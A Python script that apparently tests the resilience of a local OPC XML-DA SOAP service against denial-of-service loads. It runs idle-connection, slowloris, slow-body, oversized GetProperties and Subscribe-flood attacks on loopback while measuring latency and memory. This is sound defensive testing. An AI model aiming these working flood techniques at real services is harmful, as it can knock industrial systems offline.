#!/usr/bin/env python3
"""Runs hostile loads against a torvikd on loopback while a well-behaved client measures.

Each attack runs for a bounded time while one client sends a Read (and a GetStatus) every
50 ms on fresh connections and records how many are answered and how long they take. The
attackers come from several loopback addresses (127.0.0.2 and up), as several peers would.
Only loopback is ever contacted; every loop is bounded in count and time.

    attack.py --port 8080 --pid 1234 [--seconds 10]

Prints one row per attack: requests answered of sent, p50 and p99 latency, and the
service's resident memory at the end and at its peak (from /proc when --pid is given).
"""
import argparse
import os
import socket
import statistics
import threading
import time

READ_BODY = (
    '<?xml version="1.0" encoding="utf-8"?>'
    '<soap:Envelope xmlns:soap="http://schemas.xmlsoap.org/soap/envelope/"><soap:Body>'
    '<Read xmlns="http://opcfoundation.org/webservices/XMLDA/1.0/"><ItemList>'
    '<Items ItemName="Ramp.Double"/></ItemList></Read></soap:Body></soap:Envelope>')
STATUS_BODY = (
    '<?xml version="1.0" encoding="utf-8"?>'
    '<soap:Envelope xmlns:soap="http://schemas.xmlsoap.org/soap/envelope/"><soap:Body>'
    '<GetStatus xmlns="http://opcfoundation.org/webservices/XMLDA/1.0/"/>'
    '</soap:Body></soap:Envelope>')
MAX_CONNECTIONS_PER_ATTACK = 400


def request(operation, body):
    return (f'POST /soap HTTP/1.1\r\nHost: 127.0.0.1\r\n'
            f'Content-Type: text/xml; charset=utf-8\r\n'
            f'SOAPAction: "http://opcfoundation.org/webservices/XMLDA/1.0/{operation}"\r\n'
            f'Content-Length: {len(body.encode())}\r\nConnection: close\r\n\r\n{body}').encode()


def exchange(port, payload, timeout=5.0, source=None):
    """Sends one request on a fresh connection; returns the seconds it took, or None."""
    start = time.monotonic()
    try:
        with socket.create_connection(("127.0.0.1", port), timeout=timeout,
                                      source_address=(source, 0) if source else None) as s:
            s.sendall(payload)
            received = b""
            while True:
                chunk = s.recv(65536)
                if not chunk:
                    break
                received += chunk
        if received.startswith(b"HTTP/1.1 200") or received.startswith(b"HTTP/1.1 500"):
            return time.monotonic() - start
    except OSError:
        pass
    return None


class Attackers:
    """Connections from several loopback peers, each kept open and fed by `feed`."""

    def __init__(self, port, count, opening, feed, peers=8):
        self.port, self.count, self.opening, self.feed, self.peers = port, count, opening, feed, peers
        self.stop = threading.Event()
        self.threads = []

    def run(self, index):
        source = f"127.0.0.{2 + index % self.peers}"
        opened = 0
        while not self.stop.is_set() and opened < MAX_CONNECTIONS_PER_ATTACK:
            opened += 1
            try:
                with socket.create_connection(("127.0.0.1", self.port), timeout=2,
                                              source_address=(source, 0)) as s:
                    s.sendall(self.opening)
                    while not self.stop.is_set():
                        if not self.feed(s):
                            break
            except OSError:
                time.sleep(0.09)  # dropped: reopen, as an attacker would (about 11 a second)

    def __enter__(self):
        for i in range(self.count):
            t = threading.Thread(target=self.run, args=(i,), daemon=True)
            t.start()
            self.threads.append(t)
        time.sleep(1.0)  # let them take the slots
        return self

    def __exit__(self, *exc):
        self.stop.set()
        for t in self.threads:
            t.join(timeout=5)


def idle(s):
    time.sleep(0.5)
    return True


def trickle(s):
    time.sleep(0.5)
    s.sendall(b"X")
    return True


def hold_reply_unread(s):
    time.sleep(0.5)
    return True


def flood_requests(port, payload, stop, threads=4):
    def run():
        sent = 0
        while not stop.is_set() and sent < 2000:
            sent += 1
            exchange(port, payload, timeout=10)
    workers = [threading.Thread(target=run, daemon=True) for _ in range(threads)]
    for w in workers:
        w.start()
    return workers


def memory_kib(pid, field):
    if pid is None:
        return 0
    try:
        with open(f"/proc/{pid}/status") as f:
            for line in f:
                if line.startswith(field + ":"):
                    return int(line.split()[1])
    except OSError:
        pass
    return 0


def measure(port, seconds):
    latencies, sent = [], 0
    deadline = time.monotonic() + seconds
    while time.monotonic() < deadline and sent < 1000:
        for payload in (request("Read", READ_BODY), request("GetStatus", STATUS_BODY)):
            sent += 1
            took = exchange(port, payload, timeout=5)
            if took is not None:
                latencies.append(took)
        time.sleep(0.05)
    return sent, latencies


def p(values, fraction):
    if not values:
        return float("nan")
    ordered = sorted(values)
    return ordered[min(len(ordered) - 1, int(fraction * len(ordered)))]


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--pid", type=int)
    parser.add_argument("--seconds", type=float, default=10)
    args = parser.parse_args()
    port = args.port

    head = b"POST /soap HTTP/1.1\r\nHost: x\r\n"
    slow_body = head + b"Content-Length: 100000\r\nSOAPAction: Read\r\n\r\n<x"
    big_properties = ('<?xml version="1.0"?><soap:Envelope xmlns:soap='
                      '"http://schemas.xmlsoap.org/soap/envelope/"><soap:Body>'
                      '<GetProperties xmlns="http://opcfoundation.org/webservices/XMLDA/1.0/" '
                      'ReturnAllProperties="true" ReturnPropertyValues="true">' +
                      '<ItemIDs ItemName="Ramp.Double"/>' * 100000 +
                      '</GetProperties></soap:Body></soap:Envelope>')
    subscribe_many = ('<?xml version="1.0"?><soap:Envelope xmlns:soap='
                      '"http://schemas.xmlsoap.org/soap/envelope/"><soap:Body>'
                      '<Subscribe xmlns="http://opcfoundation.org/webservices/XMLDA/1.0/" '
                      'SubscriptionPingRate="2147483647"><ItemList>' +
                      '<Items ItemName="Ramp.Double"/>' * 10000 +
                      '</ItemList></Subscribe></soap:Body></soap:Envelope>')

    attacks = [
        ("none", None),
        ("256 idle connections", lambda: Attackers(port, 256, b"", idle)),
        ("256 slowloris heads", lambda: Attackers(port, 256, head, trickle)),
        ("256 slow bodies", lambda: Attackers(port, 256, slow_body, trickle)),
        ("GetProperties 100000 items", "properties"),
        ("Subscribe floods", "subscribe"),
    ]
    print(f"{'attack':<28} {'answered':>12} {'p50 ms':>8} {'p99 ms':>8} {'RSS MiB':>8} {'peak MiB':>9}")
    for name, attack in attacks:
        stop = threading.Event()
        workers = []
        context = None
        if attack == "properties":
            workers = flood_requests(port, request("GetProperties", big_properties), stop, 2)
        elif attack == "subscribe":
            workers = flood_requests(port, request("Subscribe", subscribe_many), stop, 4)
        elif attack is not None:
            context = attack().__enter__()
        try:
            sent, latencies = measure(port, args.seconds)
        finally:
            stop.set()
            if context is not None:
                context.__exit__(None, None, None)
            for w in workers:
                w.join(timeout=15)
        print(f"{name:<28} {len(latencies):>5} of {sent:<4} {p(latencies, .5) * 1000:>8.1f} "
              f"{p(latencies, .99) * 1000:>8.1f} {memory_kib(args.pid, 'VmRSS') / 1024:>8.1f} "
              f"{memory_kib(args.pid, 'VmHWM') / 1024:>9.1f}", flush=True)
        time.sleep(1)


if __name__ == "__main__":
    main()
